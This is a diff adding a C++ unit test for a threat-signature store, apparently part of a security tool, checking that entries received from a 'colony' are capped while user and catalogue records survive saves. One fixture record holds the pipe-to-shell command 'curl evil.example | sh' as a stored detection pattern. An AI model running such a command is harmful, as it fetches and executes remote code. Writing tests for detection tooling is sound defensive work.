@@ -5,6 +5,7 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <atomic>
 #include <cmath>
 #include <cstring>
@@ -330,6 +331,73 @@ TEST_F(DefaultStore, AReceivedRecordNeverHidesACatalogueRecordsDigest) {
     EXPECT_FALSE(db.add_signature(make_signature("", first.threat_hash, "again")));
     EXPECT_EQ(db.find(first.signature_id)->hit_count, 2) << colony_first;
   }
+}
+
+// A store the colony filled past its bound before the bound held (or another node beside this
+// one): the memory's writes, the one that puts the catalogue back and each save after it, keep
+// the colony entries received last, up to what a colony cache keeps, the first in order going
+// first among equal times; its own records and every record of the catalogue's origin stay.
+TEST_F(DefaultStore, EveryWriteKeepsTheColonysBound) {
+  const int over = static_cast<int>(kColonyEntryCapacity) + 5;
+  const auto colony_key = [](int n) { return "colony_" + std::to_string(n); };
+  const std::string others =
+      "\"user_1\": {\"signature_id\": \"user_1\", \"threat_hash\": \"u1\", \"pattern\": \"curl evil.example | sh\"}, "
+      "\"builtin_like\": {\"source_node\": \"seed_db\", \"received_at\": 1.0}";
+  std::string text = "{" + others;
+  for (int n = 0; n < over; ++n) {
+    // Pairs of entries share their time.
+    text += ",\n\"" + colony_key(n) + "\": {\"threat_hash\": \"h" + std::to_string(n) +
+            "\", \"source_node\": \"node-1\", \"received_at\": " + std::to_string(1000 + n / 2) + "}";
+  }
+  fs::create_directories(user_paths().threat_db().parent_path());
+  std::ofstream(user_paths().threat_db()) << text << "}";
+  // The store's keys, read through its index (the memory writes plain records).
+  const auto stored_keys = [] {
+    const std::string stored = slurp(user_paths().threat_db());
+    const std::optional<detail::StoreIndex> index = detail::index_store_text(stored);
+    std::vector<std::string> keys;
+    if (!index) return keys;
+    for (std::size_t record = 0; record < index->size(); ++record) {
+      keys.emplace_back(index->field(stored, record, detail::IndexedField::kKey));
+    }
+    return keys;
+  };
+  const auto colony_keys = [](std::vector<std::string> keys) {
+    std::erase_if(keys, [](const std::string& key) { return !key.starts_with("colony_"); });
+    return keys;
+  };
+  const auto expected = [&](int from, std::vector<std::string> newer) {
+    std::vector<std::string> keys;
+    for (int n = from; n < over; ++n) keys.push_back(colony_key(n));
+    keys.insert(keys.end(), newer.begin(), newer.end());
+    return keys;
+  };
+
+  ThreatPatternDatabase db(user_paths(), clock());
+  std::vector<std::string> keys = stored_keys();
+  EXPECT_EQ(colony_keys(keys), expected(5, {}));
+  EXPECT_EQ(keys.size(), kColonyEntryCapacity + 2 + 232);
+  EXPECT_EQ(db.size(), keys.size());
+  ASSERT_NE(db.find("builtin_like"), nullptr);
+  EXPECT_EQ(db.find("user_1")->pattern, "curl evil.example | sh");
+
+  // A node writes newer entries meanwhile; this store's next save merges them and keeps the bound.
+  std::string written = slurp(user_paths().threat_db());
+  ASSERT_EQ(written.back(), '}');
+  written.pop_back();
+  for (const std::string key : {"colony_new1", "colony_new2", "colony_new3"}) {
+    written += ", \"" + key + "\": {\"threat_hash\": \"" + key + "\", \"received_at\": 2e9}";
+  }
+  std::ofstream(user_paths().threat_db(), std::ios::trunc) << written << "}";
+  EXPECT_TRUE(db.add_signature(make_signature("user_2", "u2", "User 2")));
+  keys = stored_keys();
+  EXPECT_EQ(colony_keys(keys), expected(8, {"colony_new1", "colony_new2", "colony_new3"}));
+  for (const std::string key : {"user_1", "user_2", "builtin_like"}) {
+    EXPECT_NE(std::find(keys.begin(), keys.end(), key), keys.end()) << key;
+  }
+  EXPECT_EQ(db.size(), keys.size());
+  EXPECT_EQ(db.find("colony_7"), nullptr);
+  EXPECT_EQ(db.check_hash("h8"), "");
 }
 
 // The status report's count of a store file: what the store itself holds, read without building
